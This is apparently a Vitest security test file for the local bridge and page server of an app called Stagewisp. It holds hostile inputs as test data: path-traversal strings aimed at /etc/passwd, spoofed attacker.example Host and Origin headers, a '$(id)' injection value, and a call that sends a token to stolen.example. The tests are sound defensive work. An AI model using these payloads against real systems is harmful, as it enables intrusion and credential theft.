// The real host process, started through the end-to-end harness: security of the bridge, bad input,
// durability and what reaches the disk.
import { chmodSync, existsSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, symlinkSync, writeFileSync } from 'node:fs';
import { request as httpRequest } from 'node:http';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { startFakeServer, type FakeServer } from '../tests/e2e/fakes/fakeServer.js';
import { startHost, type HostHandle } from '../tests/e2e/harness.js';

/**
 * The body is kept as plain text, so a test can either parse it or search it for a string that
 * must not be there. Node gives header names in lower case, and a value can be a list, as with
 * set-cookie.
 */
interface RawAnswer {
  status: number;
  headers: Record<string, string | string[] | undefined>;
  text: string;
}

/** A request with full control over the headers (Host included) and the path as written. */
function raw(port: number, options: { method?: string; path: string; headers?: Record<string, string>; body?: string | Buffer }): Promise<RawAnswer> {
  // fetch would resolve dot segments before sending, which is why node:http is used here. The
  // promise resolves on any status, so a 403 is a value to check and not an exception; it rejects
  // only when the request itself errors.
  return new Promise((resolve, reject) => {
    const req = httpRequest(
      { host: '127.0.0.1', port, method: options.method ?? 'POST', path: options.path, headers: { 'content-type': 'application/json', ...options.headers } },
      (res) => {
        // The chunks are joined before decoding, because a multi-byte character can be split
        // across two of them.
        const chunks: Buffer[] = [];
        res.on('data', (c: Buffer) => chunks.push(c));
        res.on('end', () => resolve({ status: res.statusCode ?? 0, headers: res.headers, text: Buffer.concat(chunks).toString('utf8') }));
      },
    );
    // A promise settles once, so a socket error that comes after the answer has ended no longer
    // has any effect.
    req.on('error', reject);
    if (options.body !== undefined) req.write(options.body);
    req.end();
  });
}

/**
 * Builds a page folder with two traps: a marker file one level above it, and a symbolic link in
 * assets that points at that marker. A path that climbs out and a link that leads out would both
 * bring the marker text into an answer. The returned path is the inner folder, not the temporary
 * root.
 */
function makePageDir(): string {
  const root = mkdtempSync(path.join(tmpdir(), 'stagewisp-page-'));
  const page = path.join(root, 'page');
  mkdirSync(path.join(page, 'assets'), { recursive: true });
  writeFileSync(path.join(page, 'index.html'), '<!doctype html><title>Stagewisp test page</title>');
  writeFileSync(path.join(page, 'assets', 'app.js'), 'console.log("app")');
  writeFileSync(path.join(root, 'outside.txt'), 'OUTSIDE-THE-PAGE-FOLDER');
  symlinkSync(path.join(root, 'outside.txt'), path.join(page, 'assets', 'link.txt'));
  return page;
}

/** A stand-in for xdg-open that records what it was given. */
function makeOpenerBin(): { bin: string; record: string } {
  const bin = mkdtempSync(path.join(tmpdir(), 'stagewisp-bin-'));
  const record = path.join(bin, 'opened.jsonl');
  // The script's first line names the running Node binary by its full path, so it starts whatever
  // PATH holds. It drops the first two argv entries and appends the rest as one JSON list per
  // line: an address passed as a single argument is recorded as a list of one.
  writeFileSync(
    path.join(bin, 'xdg-open'),
    `#!${process.execPath}\nrequire('fs').appendFileSync(${JSON.stringify(record)}, JSON.stringify(process.argv.slice(2)) + '\\n');\n`,
  );
  // writeFileSync does not set the execute bit, and without it the script could not be started as
  // a command.
  chmodSync(path.join(bin, 'xdg-open'), 0o755);
  return { bin, record };
}

/**
 * beforeEach puts this value back, and the refusal tests compare against it. A write that got
 * through would change theme to 'hacked' and lose the untouched field.
 */
const ORIGINAL = { theme: 'dark', untouched: true };

// One host process serves the whole block, so its log, opener record and other stored keys carry
// over from test to test. Only the settings key is put back before each one.
describe('the bridge of the real host', () => {
  let host: HostHandle;
  let fake: FakeServer;
  let opener: { bin: string; record: string };
  let bridgeHeaders: Record<string, string>;

  // The fake server and the opener folder must exist before the host starts, because both are
  // passed to it in the start options. The opener folder comes first in PATH, so its xdg-open is
  // found ahead of a real one.
  beforeAll(async () => {
    fake = await startFakeServer();
    opener = makeOpenerBin();
    host = await startHost({
      endpoints: { 'https://www.backstage.com': fake.origin },
      env: { STAGEWISP_PAGE_DIR: makePageDir(), PATH: `${opener.bin}${path.delimiter}${process.env.PATH}` },
    });
    // This is the complete set that the bridge accepts: bridge header, session cookie and session
    // token. Tests for refusals leave out or override parts of it.
    bridgeHeaders = { 'x-stagewisp-bridge': '1', ...(await host.sessionHeaders()) };
  }, 60_000);
  afterAll(async () => {
    // If beforeAll fails partway, host or fake can still be undefined. The optional calls let the
    // clean-up continue with whatever did start.
    await host?.stop();
    await fake?.close();
  });
  beforeEach(async () => {
    await host.storeSet('settings', ORIGINAL);
  });

  // Apart from its headers this is a valid write, so a check that fails to refuse it shows up as a
  // changed settings value and not just as a different status.
  const attack = (headers: Record<string, string>) =>
    raw(host.port, { path: '/bridge/store.set', headers, body: JSON.stringify({ key: 'settings', value: { theme: 'hacked' } }) });

  it('regression: 2,000 refused requests add at most a few lines to the log', async () => {
    // Splitting gives one more piece than there are line breaks, but that extra one cancels out
    // because only the difference of two counts is used.
    const lines = () => readFileSync(host.logPath, 'utf8').split('\n').length;
    const before = lines();
    // 40 batches of 50 make the 2,000 requests. Waiting for each batch keeps no more than 50 of
    // them open at a time.
    for (let batch = 0; batch < 40; batch++) {
      await Promise.all(Array.from({ length: 50 }, () => attack({ 'x-stagewisp-bridge': '1', cookie: 'stagewisp_session=guess' })));
    }
    expect(lines() - before).toBeLessThanOrEqual(3);
  }, 60_000);

  // The 401 rows send the bridge header without a valid token. The 403 rows from the foreign Host
  // down carry the full session, so they fail on Host, Origin or fetch metadata alone. The row
  // without the bridge header also lacks the token yet expects 403, so that header has to be
  // checked before the session.
  it.each<[string, (h: Record<string, string>, port: number) => Record<string, string>, number]>([
    ['no session cookie', (h) => ({ 'x-stagewisp-bridge': '1' }), 401],
    ['a made-up session cookie', () => ({ 'x-stagewisp-bridge': '1', cookie: 'stagewisp_session=guess' }), 401],
    // a cookie is shared by every port of 127.0.0.1: alone it never opens the bridge
    ['the session cookie alone, without the token', (h) => ({ 'x-stagewisp-bridge': '1', cookie: h.cookie }), 401],
    ['a made-up session token', (h) => ({ 'x-stagewisp-bridge': '1', cookie: h.cookie, 'x-stagewisp-session': 'guess' }), 401],
    ['the cookie value given as the token', (h) => ({ 'x-stagewisp-bridge': '1', 'x-stagewisp-session': h.cookie.split('=')[1] }), 401],
    ['no bridge header', (h) => ({ cookie: h.cookie }), 403],
    ['a foreign Host header (DNS rebinding)', (h, port) => ({ ...h, host: `attacker.example:${port}` }), 403],
    ['the Host of another local port', (h) => ({ ...h, host: '127.0.0.1:1' }), 403],
    ['a foreign Origin', (h) => ({ ...h, origin: 'https://attacker.example' }), 403],
    ['the origin of another local port', (h) => ({ ...h, origin: 'http://127.0.0.1:1' }), 403],
    ['an opaque Origin', (h) => ({ ...h, origin: 'null' }), 403],
    ['Sec-Fetch-Site cross-site', (h) => ({ ...h, 'sec-fetch-site': 'cross-site' }), 403],
    ['Sec-Fetch-Site same-site', (h) => ({ ...h, 'sec-fetch-site': 'same-site' }), 403],
  ])('%s is refused and changes nothing', async (_name, headersFor, status) => {
    const answer = await attack(headersFor(bridgeHeaders, host.port));
    expect(answer.status).toBe(status);
    expect(JSON.parse(answer.text).error).toEqual(expect.any(String));
    // A refusal status does not prove that nothing was written, so the store is read back as well.
    expect(await host.storeGet('settings')).toEqual(ORIGINAL);
  });

  // Both paths resolve to the same operation: '/assets/../bridge/store.set' becomes
  // '/bridge/store.set'. The origin checks must hold for the resolved path; a test for a leading
  // '/bridge/' on the raw text would miss these. The session is valid, so the 403 has to come from
  // the origin or the fetch metadata.
  it.each(['/./bridge/store.set', '/assets/../bridge/store.set'])(
    'a foreign Origin cannot slip past the checks through the dot segments of %s',
    async (written) => {
      const answer = await raw(host.port, {
        path: written,
        headers: { ...bridgeHeaders, origin: 'https://attacker.example', 'sec-fetch-site': 'cross-site' },
        body: JSON.stringify({ key: 'settings', value: { theme: 'hacked' } }),
      });
      expect(answer.status).toBe(403);
      expect(await host.storeGet('settings')).toEqual(ORIGINAL);
    },
  );

  it('its own Origin and same-origin fetch metadata are accepted, from 127.0.0.1 and localhost', async () => {
    // Host and Origin change together, so each round is a consistent same-origin request, as a
    // browser sends it when the page was opened under that name.
    for (const name of ['127.0.0.1', 'localhost']) {
      const answer = await raw(host.port, {
        path: '/bridge/store.get',
        headers: { ...bridgeHeaders, host: `${name}:${host.port}`, origin: `http://${name}:${host.port}`, 'sec-fetch-site': 'same-origin' },
        body: JSON.stringify({ key: 'settings' }),
      });
      expect(answer.status).toBe(200);
      expect(JSON.parse(answer.text)).toEqual({ found: true, value: ORIGINAL });
    }
  });

  // The session cookie comes last, so reading only the first pair, or taking the whole header as
  // one value, would fail here.
  it('finds the session cookie behind other cookies of the same host', async () => {
    const answer = await raw(host.port, {
      path: '/bridge/store.get',
      headers: { ...bridgeHeaders, cookie: `theme=dark; other=1; ${bridgeHeaders.cookie}` },
      body: JSON.stringify({ key: 'settings' }),
    });
    expect(answer.status).toBe(200);
  });

  // Browsers do not keep cookies apart by port, so two cookies with the same name can arrive
  // together. Both orders are tried: a host that looked only at the first value would fail the
  // first round, and one that looked only at the last would fail the second.
  it('regression: a second session cookie set by a page on another port does not lock the window out', async () => {
    for (const cookie of [`stagewisp_session=set-by-another-port; ${bridgeHeaders.cookie}`, `${bridgeHeaders.cookie}; stagewisp_session=set-by-another-port`]) {
      const page = await raw(host.port, { method: 'GET', path: '/', headers: { cookie } });
      expect(page.status).toBe(200);
      const answer = await raw(host.port, { path: '/bridge/store.get', headers: { ...bridgeHeaders, cookie }, body: JSON.stringify({ key: 'settings' }) });
      expect(answer.status).toBe(200);
    }
  });

  // Without these headers a browser does not let a page of another origin read an answer. The four
  // requests cover a full preflight, a bare OPTIONS, an accepted bridge call and the page itself.
  it('never sends CORS headers, not even to a preflight', async () => {
    const answers = [
      await raw(host.port, {
        method: 'OPTIONS',
        path: '/bridge/store.set',
        headers: { origin: 'https://attacker.example', 'access-control-request-method': 'POST', 'access-control-request-headers': 'x-stagewisp-bridge' },
      }),
      await raw(host.port, { method: 'OPTIONS', path: '/bridge/store.set', headers: {} }),
      await raw(host.port, { path: '/bridge/store.get', headers: bridgeHeaders, body: JSON.stringify({ key: 'settings' }) }),
      await raw(host.port, { method: 'GET', path: '/', headers: { cookie: bridgeHeaders.cookie } }),
    ];
    for (const answer of answers) {
      expect(Object.keys(answer.headers).filter((h) => h.startsWith('access-control-'))).toEqual([]);
    }
    // A browser sends the real request only after a preflight with a success status, so the
    // preflight has to fail by its status too.
    expect(answers[0].status).toBeGreaterThanOrEqual(400);
  });

  it('a launch code works once; a used or made-up one gives no session', async () => {
    const launchUrl = await host.newLaunchUrl();
    // With 'manual', fetch does not follow the 302, so its status, location and cookie can be
    // examined.
    const first = await fetch(launchUrl, { redirect: 'manual' });
    expect(first.status).toBe(302);
    // The token travels in the fragment, which browsers do not send to a server. The page can read
    // it there, while the HttpOnly cookie beside it stays out of reach of scripts.
    expect(first.headers.get('location')).toMatch(/^\/#session=[A-Za-z0-9_-]{40,}$/);
    const cookie = first.headers.get('set-cookie') ?? '';
    expect(cookie).toMatch(/^stagewisp_session=[^;]+; HttpOnly; SameSite=Strict; Path=\//);
    // The list holds the code just spent, an invented one and no code at all. None of them may set
    // a cookie, so a refused launch leaves no session behind.
    for (const again of [launchUrl, `${host.origin}/launch?code=made-up`, `${host.origin}/launch`]) {
      const answer = await fetch(again, { redirect: 'manual' });
      expect(answer.status).toBe(403);
      expect(answer.headers.get('set-cookie')).toBeNull();
    }
  });

  // This needs the printed address unused: if an earlier test opened host.launchUrl, the first
  // status here would already be 403.
  it('the printed launch address also works exactly once', async () => {
    const first = await fetch(host.launchUrl, { redirect: 'manual' });
    const second = await fetch(host.launchUrl, { redirect: 'manual' });
    expect([first.status, second.status]).toEqual([302, 403]);
  });

  it('the app page opens only with a session; every answer carries the strict policy', async () => {
    const without = await raw(host.port, { method: 'GET', path: '/', headers: {} });
    expect(without.status).toBe(401);
    // An old tab after a restart: with a window, start again; headless, the host printed a new address.
    expect(without.text).toContain('Start Stagewisp again (<code>npm start</code>) to open it.');
    expect(without.text).toContain('Running it with <code>--headless</code>? Open the new address that Stagewisp printed when it started.');
    const withSession = await raw(host.port, { method: 'GET', path: '/', headers: { cookie: bridgeHeaders.cookie } });
    expect(withSession.status).toBe(200);
    expect(withSession.text).toContain('Stagewisp test page');
    // The refusal page is checked as well, since a browser renders it just like the app page.
    for (const answer of [without, withSession]) {
      const csp = String(answer.headers['content-security-policy']);
      for (const part of ["script-src 'self'", "connect-src 'self'", "object-src 'none'", "frame-ancestors 'none'", "base-uri 'none'"]) {
        expect(csp).toContain(part);
      }
      expect(csp).not.toContain("'unsafe-eval'");
      expect(answer.headers['x-content-type-options']).toBe('nosniff');
    }
  });

  // The session is valid in each request, so a refusal can only concern the path. The rows cover
  // plain and percent-encoded dot segments, encoded slashes and backslashes, the link that leads
  // out, a NUL byte and bytes that are not valid UTF-8.
  it.each([
    '/../outside.txt',
    '/../../../../etc/passwd',
    '/%2e%2e/outside.txt',
    '/assets/..%2f..%2foutside.txt',
    '/assets/%2e%2e%2f%2e%2e%2foutside.txt',
    '/..%5coutside.txt',
    '/assets/link.txt',
    '/index.html%00.js',
    '/%ff%fe',
  ])('the page server never leaves its folder: %s', async (requestPath) => {
    const answer = await raw(host.port, { method: 'GET', path: requestPath, headers: { cookie: bridgeHeaders.cookie } });
    expect(answer.status).toBeGreaterThanOrEqual(400);
    expect(answer.text).not.toContain('OUTSIDE-THE-PAGE-FOLDER');
    // 'root:' normally appears in a Unix passwd file, so this catches an answer that contains it.
    expect(answer.text).not.toContain('root:');
  });

  it('serves the files of the page folder with their types', async () => {
    // No cookie is sent: unlike the page at '/', this asset is answered without a session.
    const answer = await raw(host.port, { method: 'GET', path: '/assets/app.js', headers: {} });
    expect(answer.status).toBe(200);
    expect(answer.headers['content-type']).toContain('text/javascript');
  });

  // The body of 50 * 1024 * 1024 = 52,428,800 spaces is not valid JSON either, so 413 instead of
  // 400 shows that the size is judged before any parsing. The row that climbs out resolves to
  // '/control/launch', which the bridge session must not open.
  it.each<[string, string, string | Buffer, number]>([
    ['malformed JSON', 'store.set', '{"key": "settings", "value": ', 400],
    ['an unknown operation', 'store.drop', JSON.stringify({ key: 'settings' }), 404],
    ['a path that climbs out of the bridge', '../control/launch', JSON.stringify({}), 403],
    ['a 50 MB body', 'store.set', Buffer.alloc(50 * 1024 * 1024, 0x20), 413],
    ['a key of the wrong type', 'store.set', JSON.stringify({ key: 42, value: 'hacked' }), 400],
    ['an empty key', 'store.set', JSON.stringify({ key: '', value: 'hacked' }), 400],
    ['a missing value', 'store.set', JSON.stringify({ key: 'settings' }), 400],
    ['a body that is a list', 'store.set', JSON.stringify(['settings', 'hacked']), 400],
    ['an HTTP method that is not allowed', 'http.request', JSON.stringify({ method: 'DELETE', url: 'https://www.backstage.com/x' }), 400],
    ['a time-out that is not a number', 'http.request', JSON.stringify({ method: 'GET', url: 'https://www.backstage.com/x', timeout: '30s' }), 400],
    ['headers that are not texts', 'http.request', JSON.stringify({ method: 'GET', url: 'https://www.backstage.com/x', headers: { a: 1 } }), 400],
    ['an event without a name', 'event.track', JSON.stringify({ properties: {} }), 400],
  ])('%s gets a clear 4xx, the host keeps running and the store is unchanged', async (_name, op, body, status) => {
    const answer = await raw(host.port, { path: `/bridge/${op}`, headers: bridgeHeaders, body });
    expect(answer.status).toBe(status);
    expect(JSON.parse(answer.text).error).toMatch(/\w{3,}/);
    expect(await host.storeGet('settings')).toEqual(ORIGINAL);
    // A further successful call proves that the process survived the bad input.
    expect((await host.call('host.info', {})).platform).toBe(process.platform);
  });

  it('writes apply in the order received', async () => {
    // The calls start in index order without waiting for each other. The read must give 99, the
    // last one started; if an earlier write were applied late, a smaller number would remain.
    await Promise.all(Array.from({ length: 100 }, (_, i) => host.call('store.set', { key: 'ordered', value: i })));
    expect(await host.storeGet('ordered')).toBe(99);
  });

  it.each(['javascript:alert(1)', 'file:///etc/passwd', 'not a url', 'https://exa mple.com', 'data:text/html,x'])(
    'open-link refuses %j and opens nothing',
    async (url) => {
      const answer = await raw(host.port, { path: '/bridge/link.open', headers: bridgeHeaders, body: JSON.stringify({ url }) });
      expect(answer.status).toBe(400);
      expect(JSON.parse(answer.text).error).toContain('only http, https and mailto');
      expect(existsSync(opener.record) ? readFileSync(opener.record, 'utf8') : '').not.toContain(url);
    },
  );

  it('open-link hands an https address to the system opener as one argument', async () => {
    // A shell would run the '$(id)' part as a command. Finding it unchanged in a list of one shows
    // that the address went straight to the program as a single argument.
    const url = 'https://www.backstage.com/casting/1?x=$(id)';
    await host.call('link.open', { url });
    // The opener is a separate process and may still be running when the call returns, so the loop
    // waits up to 100 * 20 ms = 2 seconds for its record.
    for (let i = 0; i < 100 && !existsSync(opener.record); i++) await new Promise((r) => setTimeout(r, 20));
    const lines = readFileSync(opener.record, 'utf8').trim().split('\n').map((l) => JSON.parse(l) as string[]);
    expect(lines).toContainEqual([new URL(url).href]);
  });

  it('usage events are appended as JSON lines in the data folder', async () => {
    await host.call('event.track', { event: 'automation_started', properties: { platforms: { backstage: true }, timestamp: '2026-01-02T03:04:05.000Z' } });
    // Only the last line is examined, since earlier events may precede it, and toMatchObject
    // leaves room for further fields in the record.
    const lines = readFileSync(path.join(host.dataDir, 'events.jsonl'), 'utf8').trim().split('\n');
    expect(JSON.parse(lines.at(-1)!)).toMatchObject({ event: 'automation_started', properties: { platforms: { backstage: true } } });
  });

  it('http.request answers every status and names transport failures', async () => {
    // The endpoints passed in beforeAll lead this address to the fake server. Its 404 must come
    // back as an ordinary result, while the host without a mapping must reject.
    fake.route('GET', '/api/missing', { status: 404, body: { detail: 'Not found.' } });
    expect(await host.call('http.request', { method: 'GET', url: 'https://www.backstage.com/api/missing' })).toEqual({
      status: 404,
      statusText: 'Not Found',
      data: { detail: 'Not found.' },
    });
    await expect(host.call('http.request', { method: 'GET', url: 'https://attacker.example/x' })).rejects.toThrow(/network/);
  });

  it('a stored token never reaches the SQLite files, the host log or an error text', async () => {
    const token = 'Tk-9d8e7f6a5b4c3d2e1f';
    await host.storeSet('backstageToken', token);
    await host.storeSet('aiConfig', { provider: 'openai', model: 'gpt-4o', apiKey: 'sk-proj-0123456789abcdef' });
    // Requests that carry the credentials and fail, or echo them back.
    fake.route('GET', '/api/echo', (req) => ({ status: 500, body: { got: req.headers.authorization } }));
    // The token is in both the query and the header, and the fake server repeats it in a 500
    // answer, so it passes through the request and the response.
    await host.call('http.request', { method: 'GET', url: `https://www.backstage.com/api/echo?token=${token}`, headers: { Authorization: `Token ${token}` } });
    // This call is expected to fail. The rejection is dropped because only the traces it may leave
    // in the log and the output matter here.
    await host.call('http.request', { method: 'GET', url: `https://stolen.example/?t=${token}`, headers: { Authorization: `Bearer ${token}` } }).catch(() => undefined);
    // The numeric key gets the call refused while the token sits in the value, so an error text
    // that quoted its input would reveal it.
    const wrong = await raw(host.port, { path: '/bridge/store.set', headers: bridgeHeaders, body: JSON.stringify({ key: 7, value: token }) });
    expect(wrong.text).not.toContain(token);
    // Reading the token back proves that it was stored; otherwise its absence from the files would
    // mean nothing.
    expect(await host.storeGet('backstageToken')).toBe(token);

    // The prefix also matches the files SQLite can keep beside the database, such as its
    // write-ahead log, where recent writes may sit before they reach the main file.
    const files = readdirSync(host.dataDir).filter((f) => f.startsWith('store.sqlite') || f === 'host.log');
    for (const file of files) {
      const bytes = readFileSync(path.join(host.dataDir, file));
      expect(bytes.includes(token), file).toBe(false);
      expect(bytes.includes('sk-proj-0123456789abcdef'), file).toBe(false);
    }
    expect(host.output()).not.toContain(token);
  });

  it('the launch codes never appear in the host log', async () => {
    const launchUrl = await host.newLaunchUrl();
    await fetch(launchUrl, { redirect: 'manual' });
    // Two codes are looked for: the one just used and the one from the address printed at the
    // start.
    const code = new URL(launchUrl).searchParams.get('code')!;
    const log = readFileSync(host.logPath, 'utf8');
    expect(log).not.toContain(code);
    expect(log).not.toContain(new URL(host.launchUrl).searchParams.get('code')!);
  });
});

describe('restarts and crashes', () => {
  it('a value set in one start is read back after a restart, secrets included', async () => {
    const host = await startHost({ env: { STAGEWISP_PAGE_DIR: makePageDir() } });
    try {
      // The fraction, the nested list and the null inside it would each show a loss in the way
      // values are stored and read back.
      await host.storeSet('settings', { coverLetter: 'Hello', minPay: 150.5, tags: ['a', null] });
      await host.storeSet('castingNetworksSession', { cookie: 'cn-session-x', expires: 1767225600000 });
      await host.restart();
      expect(await host.storeGet('settings')).toEqual({ coverLetter: 'Hello', minPay: 150.5, tags: ['a', null] });
      expect(await host.storeGet('castingNetworksSession')).toEqual({ cookie: 'cn-session-x', expires: 1767225600000 });
    } finally {
      await host.stop();
    }
  }, 60_000);

  it('SIGKILL in the middle of a burst of writes loses no write that had been answered', async () => {
    const host = await startHost({ env: { STAGEWISP_PAGE_DIR: makePageDir() } });
    try {
      // A key enters this map only after its call has resolved, so it lists exactly the burst
      // writes that the host has confirmed.
      const answered = new Map<string, number>();
      let lastCounter = -1;
      let stop = false;
      // Each writer waits for an answer before its next write. With eight writers and the counter,
      // at most nine writes are unanswered at any moment.
      const writers = Array.from({ length: 8 }, async (_, w) => {
        for (let i = 0; !stop; i++) {
          const key = `burst-${w}-${i}`;
          try {
            await host.call('store.set', { key, value: { w, i, text: 'x'.repeat(200) } as never });
          } catch {
            // The kill makes the pending call fail, which ends the writer. Its key is not
            // recorded, so the test makes no claim about whether that write landed.
            return;
          }
          answered.set(key, i);
        }
      });
      // At most one counter write is unanswered when the kill comes. If 41 was the last one
      // answered, the store may hold 41 or 42 afterwards.
      const counter = (async () => {
        for (let i = 0; !stop; i++) {
          try {
            await host.call('store.set', { key: 'counter', value: i });
          } catch {
            return;
          }
          lastCounter = i;
        }
      })();
      // Waiting for 300 confirmed writes gives the kill a real burst to interrupt.
      while (answered.size < 300) await new Promise((r) => setTimeout(r, 5));
      await host.kill();
      // Setting stop only after the kill keeps the writers sending while the process dies. They
      // must all have finished before the restart, or late calls could reach the new process and
      // change what is being checked.
      stop = true;
      await Promise.allSettled([...writers, counter]);

      await host.restart();
      const missing: string[] = [];
      for (const [key, i] of answered) {
        const value = (await host.storeGet(key)) as { i: number } | undefined;
        // The optional access makes a key that is gone count as missing, just like one with the
        // wrong content.
        if (value?.i !== i) missing.push(key);
      }
      expect(missing).toEqual([]);
      // The last answered counter write, or the one after it that landed but whose answer was cut.
      expect([lastCounter, lastCounter + 1]).toContain(await host.storeGet('counter'));
    } finally {
      await host.stop();
    }
  }, 60_000);
});
